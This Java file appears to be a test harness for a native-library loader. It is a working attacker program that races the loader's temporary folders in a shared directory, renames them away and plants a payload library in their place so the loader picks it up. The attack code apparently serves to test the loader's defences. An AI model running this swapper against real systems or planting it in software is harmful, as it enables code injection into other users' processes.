package com.velmora.olvo.loadertests;

import java.io.IOException;
import java.nio.file.DirectoryStream;
import java.nio.file.Files;
import java.nio.file.LinkOption;
import java.nio.file.Path;
import java.nio.file.StandardCopyOption;
import java.nio.file.attribute.PosixFilePermissions;
import java.util.HashSet;
import java.util.Objects;
import java.util.Set;

/**
 * The attacker, run as another user: watches PARENT for the loader's new folders and, wherever the
 * parent lets it, moves each one away, puts a folder of its own under the same name with PAYLOAD as
 * the library, and swaps PAYLOAD back in over the copy the loader writes into that folder. Runs until
 * STOP exists (at most a minute). Prints a line for each folder it tries, and at the end how often
 * it tried and how often it moved a folder.
 *
 * <pre>java LibrarySwapper PARENT PAYLOAD LIBRARY-FILE-NAME LIBRARY-SIZE STOP</pre>
 */
public final class LibrarySwapper {
    private static final String FOLDER_PREFIX = "marvesta-opt-algo-java-lib-";
    private static final long MAX_NANOS = 60_000_000_000L;
    private static final long WAIT_FOR_COPY_NANOS = 100_000_000L;

    private final Path payload;
    private final String libraryFile;
    private final long librarySize;
    private int attempts;
    private int moves;

    private LibrarySwapper(Path payload, String libraryFile, long librarySize) {
        this.payload = payload;
        this.libraryFile = libraryFile;
        this.librarySize = librarySize;
    }

    public static void main(String[] args) throws IOException {
        Path parent = Path.of(args[0]);
        LibrarySwapper swapper = new LibrarySwapper(Path.of(args[1]), args[2], Long.parseLong(args[3]));
        Path stop = Path.of(args[4]);
        Set<String> seen = new HashSet<>();
        System.out.println("SWAPPER ready");
        long start = System.nanoTime();
        while (!Files.exists(stop) && System.nanoTime() - start < MAX_NANOS) {
            try (DirectoryStream<Path> folders = Files.newDirectoryStream(parent, FOLDER_PREFIX + "*")) {
                for (Path folder : folders) {
                    String name = folder.getFileName().toString();
                    if (!name.endsWith(".moved") && seen.add(name)) swapper.swap(folder);
                }
            }
            Thread.onSpinWait();
        }
        System.out.println("SWAPPER attempts=" + swapper.attempts + " moves=" + swapper.moves);
    }

    private void swap(Path folder) throws IOException {
        attempts++;
        System.out.println("SWAPPER tries " + folder.getFileName());
        // Made before the move, so that the swap is two renames with nothing in between.
        Path ready = folder.resolveSibling(".ready-" + attempts);
        Files.createDirectory(ready);
        Files.setPosixFilePermissions(ready, PosixFilePermissions.fromString("rwxrwxrwx"));
        Files.copy(payload, ready.resolve(libraryFile));
        Files.copy(payload, ready.resolve(".spare"));
        try {
            Files.move(folder, folder.resolveSibling(folder.getFileName() + ".moved"), StandardCopyOption.ATOMIC_MOVE);
        } catch (IOException refused) {
            return; // a sticky parent keeps other users from moving the loader's folder
        }
        Files.move(ready, folder, StandardCopyOption.ATOMIC_MOVE);
        moves++;
        // Where the loader writes its copy into this folder after all, put the payload back over it;
        // until the loader removes the folder.
        Path library = folder.resolve(libraryFile);
        Object planted = fileKey(library);
        long start = System.nanoTime();
        while (System.nanoTime() - start < WAIT_FOR_COPY_NANOS && Files.isDirectory(folder)) {
            Object now = fileKey(library);
            if (now != null && !Objects.equals(now, planted) && sizeOf(library) == librarySize) {
                Files.move(folder.resolve(".spare"), library, StandardCopyOption.ATOMIC_MOVE,
                        StandardCopyOption.REPLACE_EXISTING);
                return;
            }
            Thread.onSpinWait();
        }
    }

    private static Object fileKey(Path path) {
        try {
            return Files.readAttributes(path, "unix:fileKey", LinkOption.NOFOLLOW_LINKS).get("fileKey");
        } catch (IOException gone) {
            return null;
        }
    }

    private static long sizeOf(Path path) {
        try {
            return Files.size(path);
        } catch (IOException gone) {
            return -1;
        }
    }
}
